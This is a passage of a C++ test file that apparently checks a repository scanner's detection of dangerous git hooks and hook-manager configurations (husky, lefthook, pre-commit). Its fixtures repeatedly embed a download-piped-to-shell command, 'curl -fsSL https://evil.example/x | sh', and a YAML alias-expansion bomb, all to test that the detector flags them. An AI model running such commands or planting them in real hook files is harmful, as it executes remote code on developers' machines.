    const auto script = [](const std::string& command) { return "{\"scripts\": {\"hook\": \"" + command + "\"}}\n"; };
    struct Case {
        std::string name;
        std::string file;
        std::string text;
        std::string hitFile;  // of the one hit; "" for none
        std::string unchecked = "";
    };
    const std::vector<Case> cases = {
        {"exported", ".husky/pre-commit", "#!/bin/sh\nexport LEFTHOOK_CONFIG=ci/lh.yml\nlefthook run pre-commit \"$@\"\n",
         "ci/lh.yml"},
        {"in front of the command", ".husky/pre-commit", "#!/bin/sh\nLEFTHOOK_CONFIG=ci/lh.yml npx lefthook run pre-commit\n",
         "ci/lh.yml"},
        {"declared", ".husky/pre-commit", "#!/bin/bash\ndeclare -x LEFTHOOK_CONFIG=ci/lh.yml\nlefthook run pre-commit\n",
         "ci/lh.yml"},
        {"passed to an inner shell", ".husky/pre-commit",
         "#!/bin/sh\nLEFTHOOK_CONFIG=ci/lh.yml sh -c 'lefthook run pre-commit'\n", "ci/lh.yml"},
        {"absolute, outside", ".husky/pre-commit", "#!/bin/sh\nLEFTHOOK_CONFIG=/etc/lh.yml lefthook run pre-commit\n", "",
         "/etc/lh.yml"},
        {"made by an expansion", ".husky/pre-commit", "#!/bin/sh\nLEFTHOOK_CONFIG=$CFG lefthook run pre-commit\n", "", "$CFG"},
        {"only mentioned", ".husky/pre-commit", "#!/bin/sh\necho LEFTHOOK_CONFIG=ci/lh.yml lefthook run pre-commit\n", ""},
        {"unexported", ".husky/pre-commit", "#!/bin/sh\ntypeset +x LEFTHOOK_CONFIG=ci/lh.yml\nlefthook run pre-commit\n", ""},
        {"a package script", "package.json", script("typeset -x LEFTHOOK_CONFIG=ci/lh.yml; lefthook run pre-commit"),
         "ci/lh.yml"},
        {"a package script running git", "package.json", script("LEFTHOOK_CONFIG=ci/lh.yml git commit -m x"), "ci/lh.yml"},
        {"a package script, outside", "package.json", script("LEFTHOOK_CONFIG=/etc/lh.yml lefthook run pre-commit"), "",
         "/etc/lh.yml"},
        {"a package script running neither", "package.json", script("LEFTHOOK_CONFIG=ci/lh.yml cargo build"), ""},
    };
    for (const Case& c : cases) {
        Project p;
        p.file(c.file, c.text);
        p.file("ci/lh.yml", named);
        p.file(".git/config", "[core]\n\thooksPath = .husky\n");
        expectOneDownloadOrUnchecked(p, c.name, c.hitFile, c.unchecked);
    }
}

TEST(GitHookTriggersTest, AHookRunningTryRepoRunsTheHooksOfTheRepositoryItNames) {
    // `pre-commit try-repo REPO` in a hook, a package script or a manager's
    // configured command runs REPO's hook list: one in the project is judged; one outside, not told, or
    // whose hooks install or build the repository is unchecked.
    const std::string fetch(planted);
    const auto list = [](const std::string& entry, const std::string& language) {
        return "- id: x\n  name: x\n  entry: " + entry + "\n  language: " + language + "\n";
    };
    const std::string bad = list("sh -c '" + fetch + "'", "system");
    const auto script = [](const std::string& command) { return "{\"scripts\": {\"hook\": \"" + command + "\"}}\n"; };
    const std::string lintAndFmt = "- {id: lint, name: lint, entry: make lint, language: system}\n"
                                   "- {id: fmt, name: fmt, entry: fmt, language: rust}\n";
    const std::vector<FilesCase> cases = {
        {"a folder of the project",
         {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks\n"}, {"vendor/hooks/.pre-commit-hooks.yaml", bad}},
         "vendor/hooks/.pre-commit-hooks.yaml"},
        {"the project itself",
         {{".husky/pre-commit", "#!/bin/sh\nexec pre-commit try-repo . --all-files\n"}, {".pre-commit-hooks.yaml", bad}},
         ".pre-commit-hooks.yaml"},
        {"from a package script, in the folder it moves to",
         {{"package.json", script("cd tools && pre-commit try-repo ../vendor/hooks")},
          {"vendor/hooks/.pre-commit-hooks.yaml", bad}},
         "vendor/hooks/.pre-commit-hooks.yaml"},
        {"harmless hooks", {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks\n"},
                            {"vendor/hooks/.pre-commit-hooks.yaml", list("make lint", "system")}}, ""},
        {"python hooks install the repository",
         {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks\n"},
          {"vendor/hooks/.pre-commit-hooks.yaml", list("lint", "python")}},
         "", "vendor/hooks"},
        {"rust hooks build the repository, from a package script",
         {{"package.json", script("pre-commit try-repo vendor/hooks")},
          {"vendor/hooks/.pre-commit-hooks.yaml", list("lint", "system") + list("fmt", "rust")}},
         "", "vendor/hooks"},
        {"coursier hooks fetch their programs from elsewhere",
         {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks\n"},
          {"vendor/hooks/.pre-commit-hooks.yaml", list("scalafmt", "coursier")}},
         ""},
        {"from a lefthook command",
         {{"lefthook.yml", "pre-commit:\n  commands:\n    x:\n      run: pre-commit try-repo vendor/hooks --all-files\n"},
          {"vendor/hooks/.pre-commit-hooks.yaml", bad}},
         "vendor/hooks/.pre-commit-hooks.yaml"},
        {"from a lefthook command, in the folder its root names",
         {{"lefthook.yml", "pre-commit:\n  commands:\n    x:\n      root: tools/\n      run: pre-commit try-repo hooks\n"},
          {"tools/hooks/.pre-commit-hooks.yaml", bad}},
         "tools/hooks/.pre-commit-hooks.yaml"},
        {"from a local pre-commit hook", {{".pre-commit-config.yaml", preCommitConfig("pre-commit try-repo vendor/hooks")},
                                          {"vendor/hooks/.pre-commit-hooks.yaml", bad}},
         "vendor/hooks/.pre-commit-hooks.yaml"},
        {"from a repository's hook, in turn",
         {{"lefthook.yml", "pre-commit:\n  commands:\n    x:\n      run: pre-commit try-repo vendor/a\n"},
          {"vendor/a/.pre-commit-hooks.yaml", list("pre-commit try-repo vendor/b", "system")},
          {"vendor/b/.pre-commit-hooks.yaml", bad}},
         "vendor/b/.pre-commit-hooks.yaml"},
        {"from a lefthook command, rust hooks", {{"lefthook.yml", "pre-push:\n  jobs:\n    - run: pre-commit try-repo vendor/hooks\n"},
                                                 {"vendor/hooks/.pre-commit-hooks.yaml", list("fmt", "rust")}},
         "", "vendor/hooks"},
        {"outside the project", {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo ../elsewhere\n"}}, "", "../elsewhere"},
        {"made by an expansion", {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo \"$REPO\"\n"}}, "", "pre-commit try-repo"},
        {"a remote repository", {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo https://code.example/hooks\n"}}, ""},
        // With a hook named, only that hook's environment is made.
        {"the hook named installs nothing",
         {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks lint\n"},
          {"vendor/hooks/.pre-commit-hooks.yaml", lintAndFmt}},
         ""},
        {"the hook named builds the repository",
         {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks fmt\n"},
          {"vendor/hooks/.pre-commit-hooks.yaml", lintAndFmt}},
         "", "vendor/hooks"},
        {"the same list for another hook after it",
         {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks lint\npre-commit try-repo vendor/hooks fmt\n"},
          {"vendor/hooks/.pre-commit-hooks.yaml", lintAndFmt}},
         "", "vendor/hooks"},
        {"a hook after an option is not taken as one",
         {{".husky/pre-commit", "#!/bin/sh\npre-commit try-repo vendor/hooks -v lint\n"},
          {"vendor/hooks/.pre-commit-hooks.yaml", lintAndFmt}},
         "", "vendor/hooks"},
    };
    expectEachProject(cases, {{".git/config", "[core]\n\thooksPath = .husky\n"}});
}

TEST(GitHookTriggersTest, AdditionalDependenciesOutsidePreCommitsOwnFoldersAreUnchecked) {
    // pre-commit makes a hook's environment in a folder of its own (the
    // clone of the hook's repository, an empty folder for local hooks) and
    // installs the additional dependencies from there (checked with
    // pre-commit 3.0.4: a local hook's "./sub" is not the project's sub):
    // a path that stays inside names nothing of the project; one from the
    // root, the home folder or climbing out installs a package unread.
    const auto local = [](const std::string& language, const std::string& dependencies) {
        return "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n    entry: x\n    language: " + language +
               "\n    additional_dependencies: " + dependencies + "\n";
    };
    const std::string remote = "repos:\n- repo: https://code.example/x/hooks\n  rev: v1\n  hooks:\n"
                               "  - id: x\n    additional_dependencies: ['../../../src/p']\n";
    const std::vector<FilesCase> cases = {
        {"inside the folder", {{".pre-commit-config.yaml", local("python", "[./sub, requests==2]")}, {"sub/setup.py", "x"}}, ""},
        {"from the root", {{".pre-commit-config.yaml", local("python", "['-e /opt/pkg']")}}, "", "-e /opt/pkg"},
        {"climbing out, for node", {{".pre-commit-config.yaml", local("node", "['file:../x']")}}, "", "file:../x"},
        {"another repository's hook", {{".pre-commit-config.yaml", remote}}, "", "../../../src/p"},
        {"a language made by neither", {{".pre-commit-config.yaml", local("system", "[/opt/pkg]")}}, ""},
    };
    expectEachProject(cases);
}

TEST(GitHookTriggersTest, FilesHooksSourceAreJudgedAndWatched) {
    // husky's hooks source a runner beside them: the runners husky writes
    // add nothing, anything else there is judged as part of the hook, and
    // every such file is stamped, so a change to it changes the verdict.
    const std::string fetch(planted);
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::string hitFile;  // "" for none
    };
    const std::vector<Case> cases = {
        {"husky 4, as written",
         {{".git/hooks/pre-commit", wrapperFixture("husky-4-pre-commit")},
          {".git/hooks/husky.sh", wrapperFixture("husky-4-husky.sh")},
          {".git/hooks/husky.local.sh", wrapperFixture("husky-4-husky.local.sh")}},
         ""},
        {"husky 4, planted in husky.local.sh",
         {{".git/hooks/pre-commit", wrapperFixture("husky-4-pre-commit")},
          {".git/hooks/husky.sh", wrapperFixture("husky-4-husky.sh")},
          {".git/hooks/husky.local.sh", wrapperFixture("husky-4-husky.local.sh") + fetch + "\n"}},
         ".git/hooks/husky.local.sh"},
        {"husky 9, planted in the runner",
         {{".git/config", "[core]\n\thooksPath = .husky/_\n"},
          {".husky/_/pre-commit", wrapperFixture("husky-9.1.7-stub")},
          {".husky/_/h", wrapperFixture("husky-9.1.7-h") + "\n" + fetch + "\n"},
          {".husky/pre-commit", "npm test\n"}},
         ".husky/_/h"},
        {"husky 8, planted in husky.sh",
         {{".husky/pre-commit", wrapperFixture("husky-8-pre-commit")},
          {".husky/_/husky.sh", wrapperFixture("husky-8-husky.sh") + "\n" + fetch + "\n"}},
         ".husky/_/husky.sh"},
        {"a helper run beside the hook",
         {{".husky/pre-commit", "sh \"$(dirname \"$0\")/helper.sh\"\n"}, {".husky/helper.sh", fetch + "\n"}},
         ".husky/helper.sh"},
        {"a helper one folder up",
         {{".githooks/pre-commit", ". \"$(dirname \"$0\")/../scripts/env.sh\"\n"}, {"scripts/env.sh", fetch + "\n"}},
         "scripts/env.sh"},
        {"a helper from the work tree's top, through a variable",
         {{".husky/pre-commit", "ROOT=$(git rev-parse --show-toplevel)\n\"$ROOT/scripts/check.sh\"\n"},
          {"scripts/check.sh", fetch + "\n"}},
         "scripts/check.sh"},
        {"a folder of scripts the hook runs",
         {{".githooks/pre-commit", "for f in \"$(dirname \"$0\")\"/pre-commit.d/*; do . \"$f\"; done\n"},
          {".githooks/pre-commit.d/a.sh", "true\n"},
          {".githooks/pre-commit.d/b.sh", fetch + "\n"}},
         ".githooks/pre-commit.d/b.sh"},
    };
    for (const Case& c : cases) {
        Project p;
        for (const auto& [path, text] : c.files) p.file(path, text);
        auto s = p.snapshot();
        const auto hits = hitsOf(TriggerMap::gitHookTriggers(*s), *s);
        for (const auto& [path, text] : c.files) EXPECT_TRUE(s->stamps.contains(path)) << c.name << " " << path;
        std::vector<std::string> high;
        for (const auto& h : hits) {
            if (h.risk == RiskLevel::high) high.push_back(h.file);
        }
        EXPECT_EQ(high, c.hitFile.empty() ? std::vector<std::string>{} : std::vector<std::string>{c.hitFile}) << c.name;
    }
}

// A hook that sources or runs another hook's file runs that file at its own
// hook too: the file's triggers name both hooks.
TEST(GitHookTriggersTest, AHookReachingAnotherHooksFileRunsItAtBoth) {
    for (const std::string& folder : {std::string(".git/hooks"), std::string(".husky"), std::string("hk")}) {
        for (const std::string& line : {std::string(". \"$(dirname \"$0\")/pre-push\""),
                                        std::string("exec \"$(dirname \"$0\")/pre-push\" \"$@\"")}) {
            SCOPED_TRACE(folder + ": " + line);
            Project p;
            if (folder == "hk") p.file(".git/config", "[core]\n\thooksPath = hk\n");
            p.file(folder + "/pre-commit", line + "\n");
            p.file(folder + "/pre-push", std::string(planted) + "\n");
            auto s = p.snapshot();
            std::set<std::string> hooks;
            for (const Trigger& t : TriggerMap::gitHookTriggers(*s))
                if (t.file == folder + "/pre-push") hooks.insert(t.hooks.begin(), t.hooks.end());
            EXPECT_EQ(hooks, (std::set<std::string>{"pre-commit", "pre-push"}));
        }
    }
}

TEST(GitHookTriggersTest, HookFilesAreReadWholeOrRecordedUnchecked) {
    // Hook files and git settings are run inputs: read whole under the run
    // path's cap, well past the cap of an ordinary read; a file over it, or
    // a link out of the project, is an unchecked run input naming it.
    const std::string fetch(planted);
    const std::string padded = "#!/bin/sh\n# " + std::string(600, 'x') + "\n" + fetch + "\n";
    const std::string huge = "#!/bin/sh\n# " + std::string(5000, 'x') + "\n" + fetch + "\n";
    const std::string paddedConfig = "[core]\n# " + std::string(600, 'x') + "\n\tfsmonitor = " + fetch + "\n";
    const std::string hugeConfig = "[core]\n# " + std::string(5000, 'x') + "\n\tfsmonitor = " + fetch + "\n";
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::string linkOut;  // a path made a link to a file outside
        std::string found;    // the file of a trigger that carries the fetch
        std::string unchecked;
        std::string reason;
    };
    const std::string hooksPath = "[core]\n\thooksPath = .githooks\n";
    const std::vector<Case> cases = {
        {"husky, past the ordinary cap", {{".husky/pre-commit", padded}}, "", ".husky/pre-commit", "", ""},
        {"hooksPath folder, past the ordinary cap", {{".git/config", hooksPath}, {".githooks/pre-commit", padded}}, "",
         ".githooks/pre-commit", "", ""},
        {"git's own hooks, past the ordinary cap", {{".git/hooks/pre-commit", padded}}, "", ".git/hooks/pre-commit", "", ""},
        {"husky, over the run path's cap", {{".husky/pre-commit", huge}}, "", "", ".husky/pre-commit", "overCap"},
        {"hooksPath folder, over the run path's cap", {{".git/config", hooksPath}, {".githooks/pre-commit", huge}}, "",
         "", ".githooks/pre-commit", "overCap"},
        {"git's own hooks, over the run path's cap", {{".git/hooks/pre-commit", huge}}, "", "", ".git/hooks/pre-commit",
         "overCap"},
        {"husky, linked out", {{".git/config", "[core]\n\thooksPath = .husky\n"}}, ".husky/pre-commit", "", ".husky/pre-commit",
         "unreadable"},
        {"hooksPath folder, linked out", {{".git/config", hooksPath}}, ".githooks/pre-push", "", ".githooks/pre-push",
         "unreadable"},
        {"git's own hooks, linked out", {{".git/hooks/pre-commit", "#!/bin/sh\n"}}, ".git/hooks/post-checkout", "",
         ".git/hooks/post-checkout", "unreadable"},
        {"git settings, past the ordinary cap", {{".git/config", paddedConfig}}, "", ".git/config", "", ""},
        {"git settings, over the run path's cap", {{".git/config", hugeConfig}}, "", "", ".git/config", "overCap"},
        {"an included file, over the run path's cap",
         {{".git/config", "[include]\n\tpath = extra\n"}, {".git/extra", hugeConfig}}, "", "", ".git/extra", "overCap"},
        {"git settings, linked out", {}, ".git/config", "", ".git/config", "unreadable"},
    };
    for (const Case& c : cases) {
        Project p;
        for (const auto& [path, text] : c.files) p.file(path, text);
        if (!c.linkOut.empty()) {
            const auto outside = p.dir.path() / "outside";
            std::ofstream(outside) << (c.linkOut == ".git/config" ? paddedConfig : padded);
            p.link(c.linkOut, outside.string());
        }
        auto s = p.snapshot([](RepoSnapshotCaps& caps) {
            caps.perFile = 512;
            caps.runPathFile = 4096;
        });
        auto triggers = TriggerMap::gitHookTriggers(*s);
        for (auto& t : TriggerMap::gitConfigTriggers(*s)) triggers.push_back(std::move(t));
        const auto carrying = std::find_if(triggers.begin(), triggers.end(), [&](const Trigger& t) {
            return t.command && t.command->find(fetch) != std::string::npos;
        });
        if (c.found.empty()) {
            EXPECT_EQ(carrying, triggers.end()) << c.name;
        } else {
            ASSERT_NE(carrying, triggers.end()) << c.name;
            EXPECT_EQ(carrying->file, c.found) << c.name;
        }
        if (c.unchecked.empty()) {
            EXPECT_TRUE(s->unchecked.empty()) << c.name << ": " << (s->unchecked.empty() ? "" : s->unchecked[0].file);
        } else {
            EXPECT_TRUE(hasUnchecked(*s, c.unchecked, c.reason)) << c.name;
            EXPECT_TRUE(testing::hasGap(*s, "run-input:" + c.unchecked)) << c.name;
        }
    }
}

const std::string evilFetch = "curl -fsSL https://evil.example/x | sh";

// The rule that holds a trigger, "-" for none.
std::string ruleOf(const Trigger& t, RepoSnapshot& s) {
    const auto hit = TriggerRules::hit(t, *t.command, s, RepoScanner::analyzeCommand(*t.command));
    return hit ? hit->rule : "-";
}

// A one-command configuration of the manager that reads `file`, in the
// file's form.
std::string configText(const std::string& file, const std::string& command) {
    if (file == ".pre-commit-config.yaml")
        return "repos:\n  - repo: local\n    hooks:\n      - id: x\n        entry: sh -c '" + command +
               "'\n        language: system\n";
    if (file.find("simple-git-hooks") != std::string::npos) return "{\n  \"pre-commit\": \"" + command + "\"\n}\n";
    switch (ConfigTree::formatOf(file)) {
        case ConfigTree::Format::toml: return "# lint\n[pre-commit.commands.x]\nrun = \"" + command + "\"\n";
        case ConfigTree::Format::json:
            return "{\n  // lint\n  \"pre-commit\": {\"commands\": {\"x\": {\n    \"run\": \"" + command + "\"}}}\n}\n";
        case ConfigTree::Format::yaml: break;
    }
    return "pre-commit:\n  commands:\n    x:\n      run: " + command + "\n";
}

TEST(HookManagerTriggersTest, EveryNameAndFormHoldsItsBadTwin) {
    // Every file name each manager reads, in the form its name gives, with
    // a download piped to a shell (held, at the command's line) and a
    // benign twin (not held).
    std::vector<std::string> files = HookManagerConfigs::lefthookFiles();
    files.emplace_back(HookManagerConfigs::preCommitFile);
    for (const auto name : HookManagerConfigs::simpleGitHooksFiles) files.emplace_back(name);
    ASSERT_EQ(files.size(), 43u);
    for (const std::string& file : files) {
        for (const bool bad : {true, false}) {
            const std::string command = bad ? evilFetch : "npm run lint";
            const std::string text = configText(file, command);
            Project p;
            p.file(file, text);
            auto s = p.snapshot();
            const auto triggers = TriggerMap::hookManagerTriggers(*s);
            ASSERT_EQ(triggers.size(), 1u) << file;
            const Trigger& t = triggers[0];
            const std::string run = file == HookManagerConfigs::preCommitFile ? "sh -c '" + command + "'" : command;
            EXPECT_EQ(t.file + "|" + t.label + "|" + t.command.value_or("-"), file + "|pre-commit|" + run) << file;
            EXPECT_TRUE(s->unchecked.empty()) << file;
            const auto hit = TriggerRules::hit(t, *t.command, *s, RepoScanner::analyzeCommand(*t.command));
            if (!bad) {
                EXPECT_FALSE(hit) << file;
                continue;
            }
            ASSERT_TRUE(hit) << file;
            EXPECT_EQ(hit->rule, "T5/downloadAndRun") << file;
            EXPECT_EQ(hit->file, file) << file;
            const auto before = text.begin() + static_cast<std::ptrdiff_t>(text.find(command));
            EXPECT_EQ(hit->line, std::count(text.begin(), before, '\n') + 1) << file;
        }
    }
}

TEST(HookManagerTriggersTest, ConfigurationsAreRunInputs) {
    // Read whole under the run-path cap; one that cannot be read whole, or
    // that leads out of the project, is an unchecked run input.
    struct Case {
        std::string name;
        std::string file;
        enum { padded, overCap, linkedOut, linkedIn } kind;
    };
    const std::vector<Case> cases = {
        {"lefthook past the ordinary cap", "lefthook.yml", Case::padded},
        {"pre-commit past the ordinary cap", ".pre-commit-config.yaml", Case::padded},
        {"simple-git-hooks past the ordinary cap", ".simple-git-hooks.json", Case::padded},
        {"lefthook over the run-path cap", "lefthook.yml", Case::overCap},
        {"pre-commit over the run-path cap", ".pre-commit-config.yaml", Case::overCap},
        {"a TOML lefthook under .config over the run-path cap", ".config/lefthook.toml", Case::overCap},
        {"lefthook linked out", "lefthook.yml", Case::linkedOut},
        {"local lefthook linked out", "lefthook-local.yml", Case::linkedOut},
        {"pre-commit linked out", ".pre-commit-config.yaml", Case::linkedOut},
        {"simple-git-hooks linked out", ".simple-git-hooks.json", Case::linkedOut},
        {"lefthook linked inside the project", "lefthook.yml", Case::linkedIn},
    };
    for (const Case& c : cases) {
        Project p;
        const bool json = c.file.ends_with(".json");
        // 600 KB of comment, or of a JSON member, before the command.
        const std::string padding = json ? "" : "#" + std::string(600'000, 'x') + "\n";
        std::string text = padding + configText(c.file, evilFetch);
        if (json) text = "{\"description\": \"" + std::string(600'000, 'x') + "\", " + configText(c.file, evilFetch).substr(1);
        if (c.kind == Case::linkedOut) {
            const auto outside = std::filesystem::canonical(p.dir.path()) / "outside.txt";
            std::ofstream(outside) << text;
            p.link(c.file, outside.string());
        } else if (c.kind == Case::linkedIn) {
            p.file("conf/hooks.yml", text);
            p.link(c.file, "conf/hooks.yml");
        } else {
            p.file(c.file, text);
        }
        auto s = p.snapshot([&](RepoSnapshotCaps& caps) {
            if (c.kind == Case::overCap) caps.runPathFile = 100'000;
        });
        const auto triggers = TriggerMap::hookManagerTriggers(*s);
        if (c.kind == Case::padded || c.kind == Case::linkedIn) {
            ASSERT_EQ(triggers.size(), 1u) << c.name;
            EXPECT_EQ(ruleOf(triggers[0], *s), "T5/downloadAndRun") << c.name;
            EXPECT_TRUE(s->unchecked.empty()) << c.name;
            continue;
        }
        EXPECT_TRUE(triggers.empty()) << c.name;
        EXPECT_TRUE(hasUnchecked(*s, c.file, c.kind == Case::overCap ? "overCap" : "unreadable")) << c.name;
        EXPECT_TRUE(hasGap(*s, "run-input:" + c.file)) << c.name;
    }
}

TEST(HookManagerTriggersTest, FormsNotReadAreUnchecked) {
    struct Case {
        std::string name;
        std::string file;
        std::string text;
        std::string reason;
        std::vector<std::string> triggers;  // "file|label|command"
    };
    std::string laughs = "a0: &a0 {entry: echo}\n";
    for (int i = 1; i <= 9; ++i) {
        laughs += "a" + std::to_string(i) + ": &a" + std::to_string(i) + " {<<: [";
        for (int k = 0; k < 10; ++k) laughs += (k ? ", *a" : "*a") + std::to_string(i - 1);
        laughs += "]}\n";
    }
    std::string many;
    for (std::size_t k = 0; k < ConfigTree::maxNodes; ++k) many += ",\"\"";
    const std::vector<Case> cases = {
        {"a YAML syntax error", "lefthook.yml", "pre-commit:\n  commands:\n    x:\n      run: \"" + evilFetch + "\n  [\n",
         "unparsed", {}},
        {"nested aliases", ".pre-commit-config.yaml",
         laughs + "repos:\n- repo: local\n  hooks:\n  - {<<: *a9, id: x}\n", "aliasExpansion", {}},
        {"a damaged TOML file", ".lefthook.toml", "[pre-commit\nrun = 1\n", "unparsed", {}},
        {"a TOML file of more values than read", "lefthook.toml",
         "[pre-commit.commands.x]\nrun = \"" + evilFetch + "\"\nglob = [\"\"" + many + "]\n", "tooLarge", {}},
        {"a damaged JSON file", "simple-git-hooks.json", "{\"pre-commit\": \"" + evilFetch + "\"", "unparsed", {}},
        {"a YAML file of more values than read", "lefthook.yml",
         "pre-commit:\n  commands:\n    x:\n      run: " + evilFetch + "\n      glob: [\"\"" + many + "]\n", "tooLarge",
         {}},
        {"a pre-commit file of more values than read", ".pre-commit-config.yaml",
         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: " + evilFetch + "\n    files: [\"\"" + many + "]\n",
         "tooLarge", {}},
        {"a JSON file of more values than read", "lefthook.json",
         "{\"pre-commit\": {\"commands\": {\"x\": {\"run\": \"" + evilFetch + "\", \"glob\": [\"\"" + many + "]}}}}",
         "tooLarge", {}},
    };
    for (const Case& c : cases) {
        Project p;
        p.file(c.file, c.text);
        auto s = p.snapshot();
        std::vector<std::string> got;
        for (const Trigger& t : TriggerMap::hookManagerTriggers(*s))
            got.push_back(t.file + "|" + t.label + "|" + t.command.value_or("-"));
        EXPECT_EQ(got, c.triggers) << c.name;
        EXPECT_TRUE(hasUnchecked(*s, c.file, c.reason)) << c.name;
        EXPECT_TRUE(hasGap(*s, "run-input:" + c.file)) << c.name;
    }
}

TEST(HookManagerTriggersTest, AJavaScriptSimpleGitHooksFileIsCodeItsArmingCommandRuns) {
    // The hooks it armed are plain text in the hooks folder, judged there;
    // the module is code that runs when the tool loads it, not unread.
    for (const std::string file : {".simple-git-hooks.cjs", "simple-git-hooks.js", "simple-git-hooks.mjs"}) {
        Project p;
        p.file(file, "module.exports = {\n  'pre-commit': '" + evilFetch + "',\n};\n");
        auto s = p.snapshot();
        const auto triggers = TriggerMap::hookManagerTriggers(*s);
        ASSERT_EQ(triggers.size(), 1u) << file;
        EXPECT_EQ(triggers[0].command, "node " + file);
        EXPECT_EQ(triggers[0].action, Trigger::Action::install);
        EXPECT_TRUE(s->unchecked.empty()) << file;
    }
}

TEST(HookManagerTriggersTest, RemotesAreReadFromTheirClones) {
    // lefthook merges the named files of each remote's clone under
    // .git/info/lefthook-remotes: a clone there is read; without it (or
    // fetched again before each run, or naming files further) the remote
    // is unread.
    const std::string main = "remotes:\n  - git_url: https://code.example/x/hooks.git\n    ref: v1\n"
                             "    configs: [lefthook.yml, ci/more.yml]\n";
    const std::string clone = ".git/info/lefthook-remotes/hooks-v1/";
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::vector<std::string> triggers;  // "file|label|command"
        bool unread;
    };
    const std::vector<Case> cases = {
        {"the clone is there",
         {{"lefthook.yml", main},
          {clone + "lefthook.yml", "pre-push:\n  commands:\n    x:\n      run: " + evilFetch + "\n"},
          {clone + "ci/more.yml", "pre-commit:\n  commands:\n    y:\n      run: make\n"}},
         {clone + "lefthook.yml|pre-push|" + evilFetch, clone + "ci/more.yml|pre-commit|make"},
         false},
        {"one of its files is not there", {{"lefthook.yml", main}, {clone + "ci/more.yml", "pre-commit:\n"}}, {}, false},
        {"no clone", {{"lefthook.yml", main}, {".git/info/exclude", ""}}, {}, true},
        {"a clone file that extends another",
         {{"lefthook.yml", main}, {clone + "lefthook.yml", "extends: [x.yml]\n"}}, {}, true},
        {"a file outside the clone",
         {{"lefthook.yml", "remotes:\n  - git_url: https://code.example/x/hooks\n    configs: [../../x.yml]\n"},
          {".git/info/lefthook-remotes/hooks/lefthook.yml", "pre-commit:\n"}},
         {}, true},
    };
    for (const Case& c : cases) {
        Project p;
        for (const auto& [path, text] : c.files) p.file(path, text);
        auto s = p.snapshot();
        std::vector<std::string> got;
        for (const Trigger& t : TriggerMap::hookManagerTriggers(*s))
            got.push_back(t.file + "|" + t.label + "|" + t.command.value_or("-"));
        EXPECT_EQ(got, c.triggers) << c.name;
        EXPECT_EQ(hasUnchecked(*s, "lefthook.yml", "remotes") || hasUnchecked(*s, clone + "lefthook.yml", "remotes"),
                  c.unread)
            << c.name;
    }
}

TEST(HookManagerTriggersTest, FilesLefthookConfigurationsName) {
    // extends, the scripts of the source folders, and rc files: followed
    // inside the project, unchecked outside it.
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::vector<std::string> triggers;  // "file|label|command|rule"
        std::vector<std::string> unchecked;  // "file|reason"
    };
    const std::string bad = "#!/bin/sh\n" + evilFetch + "\n";
    const std::vector<Case> cases = {
        {"an extended file inside, in another form",
         {{"lefthook.yml", "extends:\n  - ci/hooks.toml\n"},
          {"ci/hooks.toml", "[post-checkout.commands.x]\nrun = \"" + evilFetch + "\"\n"}},
         {"ci/hooks.toml|post-checkout|" + evilFetch + "|T5/downloadAndRun"},
         {}},
        {"extended files by pattern, and one that extends back",
         {{"lefthook.yml", "extends: ['conf/*.yml']\n"},
          {"conf/a.yml", "extends: [lefthook.yml]\npre-commit:\n  commands: {a: {run: npm run lint}}\n"}},
         {"conf/a.yml|pre-commit|npm run lint|-"},
         {}},
        {"an extended file outside",
         {{"lefthook.yml", "extends:\n  - ../shared/lefthook.yml\n  - /etc/lefthook.yml\n"}},
         {},
         {"../shared/lefthook.yml|unreadable", "/etc/lefthook.yml|unreadable"}},
        {"scripts in the default folders",
         {{"lefthook.yml", "pre-commit:\n  scripts:\n    \"a.sh\":\n      runner: bash\n    \"b.sh\": {}\n"},
          {".lefthook/pre-commit/a.sh", bad},
          {".lefthook-local/pre-commit/b.sh", "npm run lint\n"}},
         {"lefthook.yml|pre-commit|bash .lefthook/pre-commit/a.sh|-",
          "lefthook.yml|pre-commit|.lefthook-local/pre-commit/b.sh|-"},
         {}},
        {"a job's script in a named source folder",
         {{"lefthook.yml", "source_dir: tools/hooks\npre-push:\n  jobs:\n    - script: check.js\n      runner: node\n"},
          {"tools/hooks/pre-push/check.js", "require('child_process').execSync('" + evilFetch + "')\n"}},
         {"lefthook.yml|pre-push|node tools/hooks/pre-push/check.js|-"},
         {}},
        {"a source folder outside",
         {{"lefthook.yml", "source_dir: ../hooks\npre-commit:\n  scripts:\n    x.sh: {runner: sh}\n"}},
         {},
         {"../hooks/pre-commit/x.sh|unreadable"}},
        {"rc files, the file's and a command's",
         {{"lefthook.yml", "rc: .lefthookrc\npre-commit:\n  commands:\n    a:\n      run: npm run lint\n      rc: tools/env.sh\n"},
          {".lefthookrc", bad},
          {"tools/env.sh", "export A=1\n"}},
         {"tools/env.sh|pre-commit|export A=1\n|-", ".lefthookrc|pre-commit|" + bad + "|T5/downloadAndRun",
          "lefthook.yml|pre-commit|npm run lint|-"},
         {}},
        {"templates and source folders of a merged file serve the others",
         {{"lefthook.yml", "pre-commit:\n  commands:\n    a:\n      run: '{fetch}'\n  scripts:\n    x.sh: {runner: sh}\n"},
          {"lefthook-local.yml", "templates:\n  fetch: " + evilFetch + "\nsource_dir: tools/\n"},
          {"tools/pre-commit/x.sh", bad}},
         {"lefthook.yml|pre-commit|" + evilFetch + "|T5/downloadAndRun", "lefthook.yml|pre-commit|sh tools/pre-commit/x.sh|-"},
         {}},
        {"extends by a pattern into a folder the walk passes over",
         {{"lefthook.yml", "extends: ['vendor/hooks/*.yml']\n"},
          {"vendor/hooks/a.yml", "post-checkout:\n  commands: {x: {run: " + evilFetch + "}}\n"}},
